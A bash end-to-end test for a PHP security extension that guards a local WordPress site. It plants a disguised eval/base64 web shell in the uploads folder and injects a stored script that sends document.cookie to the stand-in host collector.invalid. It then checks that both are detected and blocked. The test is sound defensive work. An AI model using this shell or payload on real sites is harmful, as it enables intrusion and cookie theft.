#!/usr/bin/env bash
# Usage: tests/wordpress/e2e.sh BUILD_DIR
#
# The PHP extension protecting a real WordPress site: Debian's WordPress on a
# private MariaDB, served by PHP's built-in server with the extension and
# libzarp of BUILD_DIR and the sample ruleset built into BUILD_DIR's private
# root. The site is installed through its own installer, then
#   - benign traffic (visitor, comment, login, admin screens, settings form,
#     media upload, a post through the REST API) in log mode: no verdict at all;
#   - a web shell planted in wp-content/uploads: detected in log mode, and in
#     block mode its code does not run;
#   - a stored script written into an option row through the admin options
#     form: caught by the write guard, and in block mode the row keeps its
#     value in the database.
# Every verdict is printed. Skips (exit 0) when a package it needs is absent.
set -euo pipefail
here=$(cd "$(dirname "$0")" && pwd)
top=$(cd "$here/../.." && pwd)
[ $# -eq 1 ] || { echo "usage: $0 BUILD_DIR" >&2; exit 2; }
build=$(cd "$1" && pwd)
. "$here/site.sh"
. "$here/traffic.sh"
. "$here/extension.sh"

missing=$(site_missing)
if [ -n "$missing" ]; then
  echo "wordpress e2e: skipped, missing: $missing (scripts/setup installs them)"
  exit 0
fi
ext=$(find_extension "$build") || {
  [ $? -eq 1 ] || fail "$ext"
  echo "wordpress e2e: skipped, $ext"
  exit 0
}
build_rules "$build"

work=$(site_work_dir "$build" wordpress-e2e)
log=$work/zarp.log
site_start

# Restarts the one PHP server with the extension in MODE.
protected_server() {
  site_stop_servers
  server_start $(extension_options "$ext" "$1" "$log")
}

log_lines() { [ -f "$log" ] && wc -l <"$log" || echo 0; }

# verdicts_since N [SCRIPT]: prints the verdicts after line N; sets `count`.
verdicts_since() {
  local from=$(($1 + 1)) out
  out=$(php "$here/verdicts.php" "$log" "$from" ${2:+"$2"}) || fail "the log holds a line that is not JSON"
  count=$(printf '%s' "$out" | grep -c '^  [^ ]' || true)
  [ -z "$out" ] || printf '%s\n' "$out"
}

# ---- benign traffic, log mode ----------------------------------------------
echo "== benign traffic, log mode"
protected_server log
site_install
visitor_traffic
admin_traffic
verdicts_since 0
[ "$count" -eq 0 ] || fail "benign traffic produced $count verdicts (listed above)"
echo "   no verdicts"

# ---- a web shell in uploads --------------------------------------------------
shell_rel=wp-content/uploads/2026/cache-helper.php
mkdir -p "$site/$(dirname "$shell_rel")"
printf '%s\n' "<?php eval(base64_decode(\$_POST['x']));" >"$site/$shell_rel"
ran=$site/wp-content/uploads/shell-ran
payload=$(printf '%s' "echo 'shell-output-' . (6 * 7); touch('$ran');" | base64 -w0)

request_shell() {
  rm -f "$ran"
  http POST "/$shell_rel" --data-urlencode "x=$payload"
}

echo "== web shell, log mode"
before=$(log_lines)
request_shell
grep -q 'shell-output-42' "$work/body" && [ -f "$ran" ] || fail "in log mode the shell did not run (status $code)"
verdicts_since "$before" "$shell_rel"
[ "$count" -ge 1 ] || fail "the web shell was not detected"

echo "== web shell, block mode"
protected_server block
before=$(log_lines)
request_shell
! grep -q 'shell-output-42' "$work/body" || fail "in block mode the shell's output is in the answer"
[ ! -f "$ran" ] || fail "in block mode the shell's code ran"
verdicts_since "$before" "$shell_rel"
[ "$count" -ge 1 ] || fail "the blocked web shell left no verdict"

# ---- a stored script in an option row ----------------------------------------
banner='Welcome to the bench'
injected="<script>new Image().src='//collector.invalid/?c='+document.cookie</script>"
sql "INSERT INTO wp_options (option_name, option_value, autoload) VALUES ('e2e_banner', '$banner', 'yes')"

# Writes the option through the admin's "all settings" form (wp-admin/options.php).
inject_option() {
  expect_page 200 "" GET /wp-admin/options.php
  local nonce
  nonce=$(form_field _wpnonce)
  [ -n "$nonce" ] || fail "wp-admin/options.php has no nonce"
  http POST /wp-admin/options.php --data-urlencode "option_page=options" --data-urlencode "action=update" \
    --data-urlencode "_wpnonce=$nonce" --data-urlencode "_wp_http_referer=/wp-admin/options.php" \
    --data-urlencode "page_options=e2e_banner" --data-urlencode "e2e_banner=$injected"
}
option_value() { sql "SELECT option_value FROM wp_options WHERE option_name='e2e_banner'"; }

echo "== stored script in an option, log mode"
protected_server log
before=$(log_lines)
inject_option
[ "$(option_value)" = "$injected" ] || fail "in log mode the option was not written (status $code)"
verdicts_since "$before"
[ "$count" -ge 1 ] || fail "the write guard did not catch the stored script"

echo "== stored script in an option, block mode"
sql "UPDATE wp_options SET option_value='$banner' WHERE option_name='e2e_banner'"
protected_server block
before=$(log_lines)
inject_option
[ "$(option_value)" = "$banner" ] || fail "in block mode the option row changed to: $(option_value)"
verdicts_since "$before"
[ "$count" -ge 1 ] || fail "the blocked write left no verdict"

echo "== benign traffic, block mode"
before=$(log_lines)
expect_page 200 "$wp_title" GET /
expect_page 200 "Hello world!" GET "/?p=1"
expect_page 200 "Dashboard" GET /wp-admin/
expect_page 200 "Posts" GET /wp-admin/edit.php
verdicts_since "$before"
[ "$count" -eq 0 ] || fail "benign pages in block mode produced $count verdicts"
echo "wordpress e2e: passed"
